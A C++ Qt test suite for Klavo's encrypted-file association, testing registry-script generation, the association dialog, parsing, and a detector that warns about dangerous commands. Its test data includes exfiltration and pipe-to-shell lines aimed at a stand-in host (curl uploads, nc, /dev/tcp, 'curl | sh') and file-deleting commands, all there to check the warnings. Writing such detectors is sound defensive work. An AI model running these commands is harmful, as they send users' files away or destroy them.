// The association of encrypted files: Klavo.dat's bytes, the dialog Frm_Estensioni, and the
// registry importer carried out in a temporary home, checked with the desktop's own tools
// (xdg-mime, gio) and by opening files through the association.

#include "common/Errore.h"
#include "common/Finestre.h"
#include "platform/RigaComando.h"
#include "shell/Associazione.h"
#include "shell/Frm_Estensioni.h"
#include "shell/Frm_Principale.h"
#include "shell/registro/ImportaRegistro.h"
#include "shell/registro/Importazione.h"
#include "tests/supporto/Ambiente.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QGroupBox>
#include <QLabel>
#include <QProcess>
#include <QPushButton>
#include <QRadioButton>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

using namespace klavo;

namespace {

// The script's lines as they stand: "(CR)" is a line of one carriage return.
QByteArray Script(const QStringList& righe) {
    // Each line is turned into Latin-1 and closed with CRLF. The marker "(CR)" becomes a lone "\r"
    // before that CRLF, so {"REGEDIT4", "(CR)"} gives "REGEDIT4\r\n\r\r\n".
    QByteArray byte;
    for (const QString& r : righe)
        byte += (r == QLatin1String("(CR)") ? QByteArray("\r") : r.toLatin1()) + "\r\n";
    return byte;
}

// Builds the expected association script from values the caller has already escaped, whereas
// associazione::ScriptAssociazione takes raw paths. The command lines use the two-argument arg(),
// which fills %1 and %2 in one pass, so the "%1" put in is not replaced again: exe "/a/k" gives
// @="\"/a/k\" /d %1". The script holds 14 keys, the count that letturaScript checks.
QByteArray ScriptAtteso(const QString& exe, const QString& icona) {
    return Script({
        QStringLiteral("REGEDIT4"),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\.###]"),
        QStringLiteral("@=\"File Criptato\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\.###]"),
        QStringLiteral("@=\"File Criptato\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\File Criptato]"),
        QStringLiteral("@=\"FILE ###\""),
        QStringLiteral("[HKEY_CLASSES_ROOT\\File Criptato\\DefaultIcon]"),
        QStringLiteral("@=\"%1,0\"").arg(exe),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\File Criptato\\shell\\open]"),
        QStringLiteral("@=\"\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\File Criptato\\shell\\open\\command]"),
        QStringLiteral("@=\"\\\"%1\\\" /d %2\"").arg(exe, QStringLiteral("%1")),
        QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\File###]"),
        QStringLiteral("@=\"Cripta con Klavo\""),
        QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\File###\\Command]"),
        QStringLiteral("@=\"\\\"%1\\\" /c %2\"").arg(exe, QStringLiteral("%1")),
        QStringLiteral("[HKEY_CLASSES_ROOT\\.kevd]"),
        QStringLiteral("@=\"Drive Virtuale Criptato\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\.kevd]"),
        QStringLiteral("@=\"Drive Virtuale Criptato\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\Drive Virtuale Criptato]"),
        QStringLiteral("@=\"Drive Virtuale Criptato\""),
        QStringLiteral("[HKEY_CLASSES_ROOT\\Drive Virtuale Criptato\\DefaultIcon]"),
        QStringLiteral("@=\"%1\"").arg(icona),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\Drive Virtuale Criptato\\shell\\open]"),
        QStringLiteral("@=\"\""),
        QStringLiteral("(CR)"),
        QStringLiteral("[HKEY_CLASSES_ROOT\\Drive Virtuale Criptato\\shell\\open\\command]"),
        QStringLiteral("@=\"\\\"%1\\\" /o %2\"").arg(exe, QStringLiteral("%1")),
    });
}

// The removal script has seven keys, each name prefixed with "-". There is one for each key of
// ScriptAtteso that is not a subkey of another listed key, so DefaultIcon, shell\open and Command
// are not named on their own.
const QByteArray RimozioneAttesa = Script({
    QStringLiteral("REGEDIT4"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_CLASSES_ROOT\\.###]"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\.###]"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_CLASSES_ROOT\\File Criptato]"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_CLASSES_ROOT\\*\\Shell\\File###]"),
    QStringLiteral("[-HKEY_CLASSES_ROOT\\.kevd]"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\.kevd]"),
    QStringLiteral("(CR)"),
    QStringLiteral("[-HKEY_CLASSES_ROOT\\Drive Virtuale Criptato]"),
});

// These are the texts the dialog must show: the hint when the execute button is pressed with no
// option chosen, and the error when no importer can be found.
const QString MsgSeleziona = QStringLiteral("Selezionare l'operazione da eseguire!");
const QString MsgManca =
    QStringLiteral("Impossibile trovare il file del registro di configurazione.");

// A temporary home with the user's folders, for the importer and the desktop's tools.
class Casa {
public:
    // Every folder in cartelle lies inside dir_. The QTemporaryDir removes the whole tree when the
    // Casa is destroyed, so each test starts from an empty home.
    Casa() {
        cartelle.dati = dir_.filePath(QStringLiteral(".local/share"));
        cartelle.configurazione = dir_.filePath(QStringLiteral(".config"));
        // The system configuration list has a single entry. Esegui passes it as XDG_CONFIG_DIRS in
        // place of the machine's own folders.
        cartelle.configurazioniSistema = {dir_.filePath(QStringLiteral("etc-xdg"))};
        // elenco is a file under the data folder. The desktop test creates only its parent folder
        // before taking its first snapshot.
        cartelle.elenco =
            dir_.filePath(QStringLiteral(".local/share/Klavo/Klavo/Associazioni.dat"));
    }
    // An empty name gives the home's root path; any other name is resolved relative to that root.
    QString percorso(const QString& nome = {}) const {
        return nome.isEmpty() ? dir_.path() : dir_.filePath(nome);
    }
    // Runs a desktop tool as this home's user would, without the machine's own session.
    QString Esegui(const QString& programma, const QStringList& argomenti) const {
        QProcess p;
        // The environment starts empty rather than from the system one, so only the variables set
        // below reach the tool. HOME moves per-user data and configuration into the temporary
        // home, XDG_DATA_DIRS keeps the system MIME database visible, and LANG fixes the locale of
        // the output.
        QProcessEnvironment amb;
        amb.insert(QStringLiteral("HOME"), dir_.path());
        amb.insert(QStringLiteral("PATH"), qEnvironmentVariable("PATH"));
        amb.insert(QStringLiteral("XDG_DATA_DIRS"), QStringLiteral("/usr/local/share:/usr/share"));
        // Pointing XDG_CONFIG_DIRS at the home's own etc-xdg folder keeps the machine's
        // system-wide default applications out of the tools' answers.
        amb.insert(QStringLiteral("XDG_CONFIG_DIRS"), cartelle.configurazioniSistema.front());
        amb.insert(QStringLiteral("LANG"), QStringLiteral("C.UTF-8"));
        p.setProcessEnvironment(amb);
        p.setWorkingDirectory(dir_.path());
        p.start(programma, argomenti);
        // A tool still running after 30 seconds gives "(non terminato)" in place of its output, so
        // the test goes on instead of waiting without end. Only standard output is returned,
        // trimmed of its final newline; standard error is dropped.
        if (!p.waitForFinished(30000))
            return QStringLiteral("(non terminato)");
        return QString::fromUtf8(p.readAllStandardOutput()).trimmed();
    }
    // Every file and folder of the home, with each file's bytes.
    QMap<QString, QByteArray> Contenuto() const {
        // Maps each path, relative to the home, to the file's bytes or to "<cartella>" for a
        // folder, so an empty folder left behind also shows up. QMap keeps the keys sorted, so two
        // snapshots compare equal whatever order the iterator walks in.
        QMap<QString, QByteArray> tutto;
        QDirIterator it(dir_.path(),
                        QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                        QDirIterator::Subdirectories);
        while (it.hasNext()) {
            const QString p = it.next();
            // Relative names let two snapshots of the same home be compared key by key.
            const QString nome = QDir(dir_.path()).relativeFilePath(p);
            // The stand-in program, and the caches of the desktop's tools.
            if (nome.section(QLatin1Char('/'), 0, 0) == QLatin1String("prova") ||
                nome.section(QLatin1Char('/'), 0, 0) == QLatin1String(".cache"))
                continue;
            // The iterator still descends into the skipped folders. Each entry under them is
            // dropped by its first path component alone.
            tutto.insert(nome, it.fileInfo().isDir() ? QByteArray("<cartella>") : prova::Leggi(p));
        }
        return tutto;
    }
    // These are the folders handed to the registry importer. They are public so the tests can pass
    // them to the registro functions and read the files written there.
    registro::Cartelle cartelle;

private:
    QTemporaryDir dir_;
};

// A stand-in of the program that records the arguments it is started with, one a line.
QString Registratore(const Casa& casa) {
    QDir().mkpath(casa.percorso(QStringLiteral("prova")));
    const QString programma = casa.percorso(QStringLiteral("prova/Programma Klavo/klavo"));
    QDir().mkpath(QFileInfo(programma).absolutePath());
    // The script writes each argument on its own line to its own path plus ".argomenti". Each run
    // replaces the earlier record.
    prova::Scrivi(programma, "#!/bin/sh\nprintf '%s\\n' \"$@\" > \"$0.argomenti\"\n");
    // The file is made readable, writable and executable for the owner only.
    QFile::setPermissions(programma, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    return programma;
}

// Waits for the stand-in's record and takes it.
QStringList Argomenti(const QString& programma) {
    // Waits up to ten seconds for a non-empty record. On timeout the empty list returned makes the
    // caller's comparison fail, showing that nothing was recorded.
    const QString file = programma + QStringLiteral(".argomenti");
    if (!QTest::qWaitFor([&] { return QFileInfo(file).size() > 0; }, 10000))
        return {};
    // The size can be non-zero while the script is still writing, so a short pause lets it finish
    // before the file is read.
    QTest::qWait(50);
    // printf ends every argument with a newline, so "/d\n/x/f\n" splits into "/d", "/x/f" and an
    // empty last item, which is then dropped.
    QStringList righe = QString::fromUtf8(prova::Leggi(file)).split(QLatin1Char('\n'));
    if (righe.last().isEmpty())
        righe.removeLast();
    // The record is deleted so that the next opening waits for a fresh one instead of reading this
    // one again.
    QFile::remove(file);
    return righe;
}

// A user's own custom-actions file holding one unrelated action. The desktop test checks that this
// action survives the import, and that removal leaves the file byte for byte as written here.
const QString ThunarUtente = QStringLiteral(
    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<actions>\n<action>\n"
    "\t<icon>utilities-terminal</icon>\n\t<name>Apri terminale qui</name>\n"
    "\t<unique-id>1234567890-1</unique-id>\n\t<command>exo-open --working-directory %f "
    "--launch TerminalEmulator</command>\n\t<description></description>\n"
    "\t<patterns>*</patterns>\n\t<startup-notify/>\n\t<directories/>\n</action>\n</actions>\n");

// Parses the script under the name "Klavo.dat", which is the name error messages would show. It
// then writes the association into casa's folders, and only after that refreshes the desktop
// databases.
void Importa(const Casa& casa, const QByteArray& script) {
    registro::Importa(registro::LeggiScript(script, QStringLiteral("Klavo.dat")), casa.cartelle);
    registro::AggiornaBanche(casa.cartelle);
}

} // namespace

// QtTest runs the private slots in the order they are declared. Each *_data slot supplies rows to
// the slot of the same name without the suffix.
class TestEstensioni : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void script();
    void finestra();
    void finestraErrori();
    void letturaScript_data();
    void letturaScript();
    void comandi();
    void avvertenze_data();
    void avvertenze();
    void importazioneDomanda();
    void domandaComandoPericoloso();
    void bancheNonAggiornate();
    void associazioneSulDesktop();
};

void TestEstensioni::script() {
    // A deep folder whose names hold backslashes and a quote: each is escaped, nothing else.
    const QString exe = QStringLiteral("/opt/Programmi/Orvane\\Soft/Klavo 2.3/a/b/c/d/e/f/klavo");
    const QString icona =
        QStringLiteral("/opt/Programmi/Orvane\\Soft/Klavo 2.3/a/b/c/d/e/f/tc/disk.ico");
    // ValoreScript doubles every backslash and leaves spaces, dots and slashes alone, so the
    // single backslash in the folder name becomes two.
    QCOMPARE(associazione::ValoreScript(exe),
             QStringLiteral("/opt/Programmi/Orvane\\\\Soft/Klavo 2.3/a/b/c/d/e/f/klavo"));
    QCOMPARE(associazione::ValoreScript(QStringLiteral("\\\\x\\\"y")),
             QStringLiteral("\\\\\\\\x\\\\\\\"y"));
    // The generator escapes both paths itself, so raw paths given to it must yield the script
    // built here from escaped ones.
    QCOMPARE(associazione::ScriptAssociazione(exe, icona),
             ScriptAtteso(associazione::ValoreScript(exe), associazione::ValoreScript(icona)));
    // The same script with the escaped paths spelled out, so a mistake in ValoreScript cannot hide
    // by appearing on both sides of the comparison.
    const QByteArray atteso = ScriptAtteso(
        QStringLiteral("/opt/Programmi/Orvane\\\\Soft/Klavo 2.3/a/b/c/d/e/f/klavo"),
        QStringLiteral("/opt/Programmi/Orvane\\\\Soft/Klavo 2.3/a/b/c/d/e/f/tc/disk.ico"));
    QCOMPARE(associazione::ScriptAssociazione(exe, icona), atteso);
    // The blank line after the header is a lone CR followed by CRLF, just as Script makes it.
    QVERIFY(atteso.startsWith("REGEDIT4\r\n\r\r\n[HKEY_CLASSES_ROOT\\.###]\r\n"));
    // The double-click command: the escaped path between escaped quotes, then the switch and a
    // literal %1 for the file.
    QVERIFY(atteso.contains(
        "@=\"\\\"/opt/Programmi/Orvane\\\\Soft/Klavo 2.3/a/b/c/d/e/f/klavo\\\" /d %1\"\r\n"));
    // The removal script ends on its last key, with no blank line after it.
    QCOMPARE(associazione::ScriptRimozione(), RimozioneAttesa);
    QVERIFY(RimozioneAttesa.endsWith("\r\r\n[-HKEY_CLASSES_ROOT\\Drive Virtuale Criptato]\r\n"));
}

void TestEstensioni::finestra() {
    prova::Ambiente amb;
    auto& p = amb.piattaforma();
    Frm_Principale& principale = finestre::Finestra<Frm_Principale>();
    principale.show();
    // A shell script that does nothing, standing for the registry importer in the program's
    // folder. Its presence is what lets the dialog go on to start it, unlike in finestraErrori.
    const QString importatore = amb.programma(QStringLiteral("klavo-registro"));
    prova::Scrivi(importatore, "#!/bin/sh\n");
    // This is where the dialog writes the script. Each round checks that the file is absent both
    // before the operation and after the dialog closes.
    const QString script = amb.windows(QStringLiteral("Klavo.dat"));

    struct Caso {
        bool associa;
        QByteArray byte;
    };
    // Associating expects the generator's own output for the associated program, with the disk
    // icon beside it; removing expects RimozioneAttesa.
    const Caso casi[] = {
        {true, associazione::ScriptAssociazione(Frm_Estensioni::ProgrammaAssociato(),
                                                amb.programma(QStringLiteral("tc/disk.ico")))},
        {false, RimozioneAttesa},
    };
    for (const Caso& c : casi) {
        // Cleared each round, so the check that exactly one program was started sees only this
        // round's programs.
        p.programmiAvviati.clear();
        // The handler gets the dialog that the menu action opens modally, and runs its checks
        // against that dialog while it is still open.
        p.QuandoModale([&](QDialog& d) {
            auto& f = static_cast<Frm_Estensioni&>(d);
            QVERIFY(!principale.isEnabled());
            QCOMPARE(f.windowTitle(), QStringLiteral("Estensione file criptati"));
            QCOMPARE(f.Label3->text(), QStringLiteral("Scegliere l'operazione da eseguire:"));
            QCOMPARE(f.OptAssocia->text(), QStringLiteral("Apri i file criptati con Klavo"));
            QCOMPARE(f.OptNoAssocia->text(), QStringLiteral("Elimina associazione"));
            QCOMPARE(f.Cmd_OK->text(), QStringLiteral("Esegui"));
            QCOMPARE(f.Cmd_OK->toolTip(), QStringLiteral(" Esegue il comando specificato "));
            QVERIFY(f.Cmd_OK->isDefault());
            QCOMPARE(f.Cmd_Annulla->text(), QStringLiteral("Annulla"));
            QCOMPARE(f.Cmd_Help->text(), QStringLiteral("?"));
            // Neither option is selected when the dialog opens, so the first click on the execute
            // button must produce the hint.
            QVERIFY(!f.OptAssocia->isChecked() && !f.OptNoAssocia->isChecked());

            // Nothing chosen: the hint, and everything stays usable.
            f.Cmd_OK->click();
            // Only the hint was shown, with the information icon, and no script was written.
            QCOMPARE(p.TestiMessaggi(), QStringList{MsgSeleziona});
            QCOMPARE(p.messaggi.last().icona, Icona::Informazione);
            QVERIFY(!QFile::exists(script));
            QVERIFY(f.Cmd_OK->isEnabled() && f.OptAssocia->isEnabled());

            (c.associa ? f.OptAssocia : f.OptNoAssocia)->click();
            f.Cmd_OK->click();
            QCOMPARE(prova::Leggi(script), c.byte);
            // Exactly one program was started: the importer, with the script's path as its only
            // argument.
            QCOMPARE(p.programmiAvviati, (QList<QStringList>{{importatore, script}}));
            // One operation per opening.
            QVERIFY(!f.Cmd_OK->isEnabled());
            QVERIFY(!f.OptAssocia->isEnabled());
            QVERIFY(!f.OptNoAssocia->isEnabled());
            f.Cmd_Help->click();
            // Help still works after the operation and opens the guide from the program's folder.
            QCOMPARE(p.guideMostrate.last(), amb.programma(QStringLiteral("VLHLP.hlp")));
            // Read-only or not, the script goes when the dialog closes.
            QFile::setPermissions(script, QFile::ReadOwner);
            // Closing the dialog is what removes the script, even though the file was just made
            // read-only.
            f.Cmd_Annulla->click();
        });
        principale.Mnu_Estensioni->trigger();
        // Runs pending deferred deletions, so a dialog closed through deleteLater is destroyed
        // before the checks that no Frm_Estensioni is loaded and that the main window is enabled
        // again.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!finestre::SeCaricata<Frm_Estensioni>());
        QVERIFY(!QFile::exists(script));
        QVERIFY(principale.isEnabled());
        // Cleared so that the next round's exact comparison of message texts sees only its own
        // messages.
        p.messaggi.clear();
    }
    // No answer queued for a message was left unused.
    QCOMPARE(p.RispostePendenti(), 0);
}

void TestEstensioni::finestraErrori() {
    prova::Ambiente amb;
    auto& p = amb.piattaforma();
    const QString script = amb.windows(QStringLiteral("Klavo.dat"));
    // No importer: the message of a missing registry editor, the controls stay usable, the
    // script goes all the same when the dialog closes.
    p.QuandoModale([&](QDialog& d) {
        auto& f = static_cast<Frm_Estensioni&>(d);
        f.OptAssocia->click();
        f.Cmd_OK->click();
        // With no importer, MsgManca is shown with the error icon and nothing is started. Every
        // control stays enabled so the user can try again, and the script has been written all the
        // same.
        QCOMPARE(p.TestiMessaggi(), QStringList{MsgManca});
        QCOMPARE(p.messaggi.last().icona, Icona::Errore);
        QVERIFY(p.programmiAvviati.isEmpty());
        QVERIFY(f.Cmd_OK->isEnabled() && f.OptAssocia->isEnabled() && f.OptNoAssocia->isEnabled());
        QVERIFY(QFile::exists(script));
        f.close();
    });
    // Apri opens the dialog with no main window created; the handler above closes it.
    Frm_Estensioni::Apri();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    QVERIFY(!QFile::exists(script));
}

// Both valid rows are scripts that Klavo itself writes. Each invalid row breaks one rule: no data
// at all, a header other than REGEDIT4, a value before any key, an unescaped quote inside a value,
// or an unclosed bracket.
void TestEstensioni::letturaScript_data() {
    QTest::addColumn<QByteArray>("byte");
    QTest::addColumn<bool>("valido");
    QTest::newRow("associazione") << associazione::ScriptAssociazione(QStringLiteral("/a/k"),
                                                                      QStringLiteral("/a/i"))
                                  << true;
    QTest::newRow("rimozione") << RimozioneAttesa << true;
    QTest::newRow("vuoto") << QByteArray() << false;
    QTest::newRow("intestazione") << QByteArray("REGEDIT5\r\n[HKEY_CLASSES_ROOT\\.x]\r\n") << false;
    QTest::newRow("valore senza chiave") << QByteArray("REGEDIT4\r\n@=\"x\"\r\n") << false;
    QTest::newRow("virgolette") << QByteArray("REGEDIT4\r\n[HKCR\\.x]\r\n@=\"a\"b\"\r\n") << false;
    QTest::newRow("parentesi") << QByteArray("REGEDIT4\r\n[HKCR\\.x\r\n") << false;
}

void TestEstensioni::letturaScript() {
    QFETCH(QByteArray, byte);
    QFETCH(bool, valido);
    try {
        // On an invalid script LeggiScript throws Errore, so this QVERIFY is never reached. An
        // invalid script that parses without throwing fails here.
        const QList<registro::Chiave> chiavi = registro::LeggiScript(byte, QStringLiteral("f.dat"));
        QVERIFY(valido);
        // Keys keep the script's order. The second key of the removal script is the
        // HKEY_LOCAL_MACHINE\SOFTWARE\Classes one, marked for deletion.
        if (byte == RimozioneAttesa) {
            QCOMPARE(chiavi.size(), 7);
            QVERIFY(chiavi[1].elimina);
            // The machine's classes are the classes root.
            QCOMPARE(chiavi[1].nome, QStringLiteral("HKEY_CLASSES_ROOT\\.###"));
        } else {
            // Of the association's 14 keys, index 4 is shell\open, whose value @="" is present but
            // empty. Index 5 is its command, with the quotes unescaped back to plain ones.
            QCOMPARE(chiavi.size(), 14);
            QCOMPARE(chiavi[5].nome,
                     QStringLiteral("HKEY_CLASSES_ROOT\\File Criptato\\shell\\open\\command"));
            QCOMPARE(chiavi[5].predefinito, QStringLiteral("\"/a/k\" /d %1"));
            QVERIFY(chiavi[4].haPredefinito && chiavi[4].predefinito.isEmpty());
        }
    } catch (const Errore& e) {
        QVERIFY2(!valido, qPrintable(e.messaggio()));
        QVERIFY(e.messaggio().contains(QStringLiteral("\"f.dat\"")));
    }
}

void TestEstensioni::comandi() {
    struct Caso {
        QString comando, codice, exec;
    };
    // ComandoExec turns a registry command into a desktop-entry Exec line, and %1 becomes the
    // given field code. A plain path loses its quotes, while a path with spaces or special
    // characters keeps them. Inside quotes, $, backquote and backslash each get a backslash and %
    // is doubled: $b becomes \$b, two backslashes become four, and 100% becomes 100%%.
    const Caso casi[] = {
        {QStringLiteral("\"/opt/Klavo/klavo\" /d %1"), QStringLiteral("%f"),
         QStringLiteral("/opt/Klavo/klavo /d %f")},
        {QStringLiteral("\"/home/io/Programmi Klavo/klavo\" /c %1"), QStringLiteral("%f"),
         QStringLiteral("\"/home/io/Programmi Klavo/klavo\" /c %f")},
        {QStringLiteral("\"/a/$b\\\\c`d/100%/k\" /o %1"), QStringLiteral("%F"),
         QStringLiteral("\"/a/\\$b\\\\\\\\c\\`d/100%%/k\" /o %F")},
    };
    for (const Caso& c : casi)
        QCOMPARE(registro::ComandoExec(c.comando, c.codice), c.exec);
    // The MIME type is application/x-klavo- followed by the class name in lower case with blanks
    // turned to hyphens: "File Criptato" gives application/x-klavo-file-criptato.
    QCOMPARE(registro::TipoMime(QStringLiteral("File Criptato")),
             QStringLiteral("application/x-klavo-file-criptato"));
    QCOMPARE(registro::TipoMime(QStringLiteral("Drive Virtuale Criptato")),
             QStringLiteral("application/x-klavo-drive-virtuale-criptato"));
}

void TestEstensioni::avvertenze_data() {
    // What the question says of a command: the network programs it uses, the interpreters it
    // hands code to, or nothing.
    QTest::addColumn<QString>("comando");
    QTest::addColumn<QString>("rete");
    QTest::addColumn<QString>("codice");
    // caso adds one row from C strings. An empty network or code column means that warning is not
    // expected.
    const auto caso = [](const char* nome, const char* comando, const char* rete,
                         const char* codice) {
        QTest::newRow(nome) << QString::fromUtf8(comando) << QString::fromUtf8(rete)
                            << QString::fromUtf8(codice);
    };
    caso("klavo", "\"/opt/klavo\" /d %1", "", "");
    caso("klavo con spazi", "\"/home/io/Programmi Klavo/klavo\" /c %1", "", "");
    // A folder whose name merely contains "curl" raises nothing, because program names are matched
    // whole.
    caso("cartella curling", "/opt/curling/klavo /c %1", "", "");
    // Interpreters given a script file raise nothing; only code written in the command itself
    // does.
    caso("script in un file", "python3 /opt/k/script.py %1", "", "");
    caso("sh di un file", "sh --norc /opt/k/avvia.sh %1", "", "");
    caso("curl", "curl -T %1 https://x.example/su", "curl", "");
    // A program given by its full path is matched by its base name.
    caso("wget per percorso", "/usr/bin/wget -q -O /tmp/x http://x.example", "wget", "");
    caso("nc", "nc x.example 4444", "nc", "");
    caso("ncat", "ncat --send-only x.example 9", "ncat", "");
    caso("socat", "socat - TCP:x.example:9", "socat", "");
    // Several network programs are listed in the order they appear, separated by a comma and a
    // space. This includes one that appears only as another program's argument.
    caso("ssh e scp", "ssh io@x.example scp %1 y:", "ssh, scp", "");
    caso("sh -c", "sh -c \"rm -f %1\"", "", "sh -c");
    caso("bash -lc", "bash -lc \"shred %1\"", "", "bash -lc");
    // Writing to /dev/tcp counts as network use, and the shell's -c in the same command is
    // reported as inline code.
    caso("/dev/tcp", "bash -c \"cat %1 >/dev/tcp/x.example/9\"", "/dev/tcp", "bash -c");
    // Words inside the quoted code of sh -c are checked too, so the curl there is found.
    caso("curl in sh -c", "sh -c \"curl -s http://x.example | sh\"", "curl", "sh -c");
    // env in front of an interpreter is looked past. Flags may be combined, as in -Ic, and a
    // versioned name such as python3.11 still counts as an interpreter. With env -S the string is
    // split, so the python3 -c inside it is reported.
    caso("env python3 -c", "/usr/bin/env python3 -c \"import os\" %1", "", "python3 -c");
    caso("python3.11 -Ic", "python3.11 -Ic \"print(1)\" %1", "", "python3.11 -Ic");
    caso("env -S", "env -S \"python3 -c 'print(1)'\" %1", "", "python3 -c");
    // Combined options ending in the code flag, such as -ne, count. awk is reported with no flag
    // at all, and busybox applets are judged as the programs they name.
    caso("perl -e", "perl -e \"unlink @ARGV\" %1", "", "perl -e");
    caso("perl -ne", "perl -ne print %1", "", "perl -ne");
    caso("node -e", "node -e \"require('fs')\" %1", "", "node -e");
    caso("php -r", "php -r \"unlink($argv[1]);\" %1", "", "php -r");
    caso("awk", "awk \"{ print }\" %1", "", "awk");
    caso("busybox", "busybox sh -c \"busybox wget x\"", "wget", "sh -c");
}

void TestEstensioni::avvertenze() {
    QFETCH(QString, comando);
    QFETCH(QString, rete);
    QFETCH(QString, codice);
    // The expected warnings: the network one first, then the inline-code one, each filled in with
    // its column. When neither column is set the list stays empty.
    QStringList attese;
    if (!rete.isEmpty())
        attese.append(QStringLiteral("ATTENZIONE: questo comando usa la rete (%1): può mandare i "
                                     "file a un altro computer o scaricare programmi da "
                                     "Internet.")
                          .arg(rete));
    if (!codice.isEmpty())
        attese.append(QStringLiteral("ATTENZIONE: questo comando esegue codice scritto nel "
                                     "comando stesso (%1), che può fare qualsiasi cosa con i "
                                     "file e i dati dell'utente.")
                          .arg(codice));
    QCOMPARE(registro::Avvertenze(comando), attese);
}

void TestEstensioni::importazioneDomanda() {
    prova::Ambiente amb;
    auto& p = amb.piattaforma();
    const Casa casa;
    const QString file = casa.percorso(QStringLiteral("Klavo.dat"));
    const QByteArray script =
        associazione::ScriptAssociazione(QStringLiteral("/opt/klavo"), QStringLiteral("/x.ico"));

    // Declined: nothing is made.
    prova::Scrivi(file, script);
    p.Rispondi(Risposta::No);
    QCOMPARE(registro::Importazione(file, casa.cartelle), 0);
    // The only message is the question, shown with the question icon, Yes and No buttons, and the
    // script's path in quotes.
    QCOMPARE(p.messaggi.size(), 1);
    QCOMPARE(p.messaggi[0].icona, Icona::Domanda);
    QCOMPARE(p.messaggi[0].pulsanti, Pulsanti::SiNo);
    QVERIFY(p.messaggi[0].testo.contains(QLatin1Char('"') + file + QLatin1Char('"')));
    // What the script would do, so that a script that is not Klavo's can be judged.
    QVERIFY2(p.messaggi[0].testo.endsWith(
                 "\r\n\r\n- file *.### (\"File Criptato\") aperti con: \"/opt/klavo\" /d %1\r\n"
                 "- voce \"Cripta con Klavo\" nel menu di ogni file: \"/opt/klavo\" /c %1\r\n"
                 "- file *.kevd (\"Drive Virtuale Criptato\") aperti con: \"/opt/klavo\" /o %1"),
             qPrintable(p.messaggi[0].testo));
    QVERIFY(!QFileInfo::exists(casa.cartelle.dati));

    // Accepted while the script is being deleted: it was read before the question.
    p.messaggi.clear();
    // The file is deleted inside the answer callback, so any read made after the question would
    // find nothing; the import still returns 0.
    p.RispondiCon([&](const Messaggio&) {
        QFile::remove(file);
        return Risposta::Si;
    });
    QCOMPARE(registro::Importazione(file, casa.cartelle), 0);
    // Two messages: the question, then a closing message with the information icon. The handler
    // for the encrypted files has been written.
    QCOMPARE(p.messaggi.size(), 2);
    QCOMPARE(p.messaggi[1].icona, Icona::Informazione);
    QVERIFY(QFileInfo::exists(casa.cartelle.dati +
                              QStringLiteral("/applications/klavo-file-criptato.desktop")));

    // A file that is not a script, or is missing: an error, and no question.
    p.messaggi.clear();
    // The file is already gone from the step above, and a non-script file is written next. Both
    // attempts return 1, and each gives one error and no question, so there are two messages in
    // all.
    QCOMPARE(registro::Importazione(file, casa.cartelle), 1);
    prova::Scrivi(file, "non uno script");
    QCOMPARE(registro::Importazione(file, casa.cartelle), 1);
    QCOMPARE(p.messaggi.size(), 2);
    QCOMPARE(p.messaggi[0].icona, Icona::Errore);
    QCOMPARE(p.messaggi[1].icona, Icona::Errore);
}

// A script that is not Klavo's, whose entry of every file's menu sends the file away: the
// question says so under the entry, as a warning, and who writes such commands.
void TestEstensioni::domandaComandoPericoloso() {
    prova::Ambiente amb;
    auto& p = amb.piattaforma();
    const Casa casa;
    const QString file = casa.percorso(QStringLiteral("Klavo.dat"));
    // The only key is a menu entry on every file, whose command runs curl under sh -c.
    prova::Scrivi(
        file,
        Script({QStringLiteral("REGEDIT4"), QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\Invia]"),
                QStringLiteral("@=\"&Invia\""),
                QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\Invia\\Command]"),
                QStringLiteral("@=\"sh -c \\\"curl -T %1 http://x.example\\\"\"")}));
    p.Rispondi(Risposta::No);
    QCOMPARE(registro::Importazione(file, casa.cartelle), 0);
    QCOMPARE(p.messaggi.size(), 1);
    // When there are warnings the question takes the exclamation icon instead of the question
    // icon, still with Yes and No.
    QCOMPARE(p.messaggi[0].icona, Icona::Esclamazione);
    QCOMPARE(p.messaggi[0].pulsanti, Pulsanti::SiNo);
    // The summary drops the & from the entry's name and indents each warning by two spaces under
    // its entry. It closes with the advice to answer No.
    QVERIFY2(p.messaggi[0].testo.endsWith(
                 QStringLiteral("\r\n\r\n- voce \"Invia\" nel menu di ogni file: sh -c \"curl -T "
                                "%1 http://x.example\"\r\n"
                                "  ATTENZIONE: questo comando usa la rete (curl): può mandare i "
                                "file a un altro computer o scaricare programmi da Internet.\r\n"
                                "  ATTENZIONE: questo comando esegue codice scritto nel comando "
                                "stesso (sh -c), che può fare qualsiasi cosa con i file e i dati "
                                "dell'utente.\r\n\r\n"
                                "Klavo non scrive mai comandi simili: se questo file non è stato "
                                "creato da Klavo, rispondere No.")),
             qPrintable(p.messaggi[0].testo));
    // The answer was No, so nothing was written.
    QVERIFY(!QFileInfo::exists(casa.cartelle.dati));
}

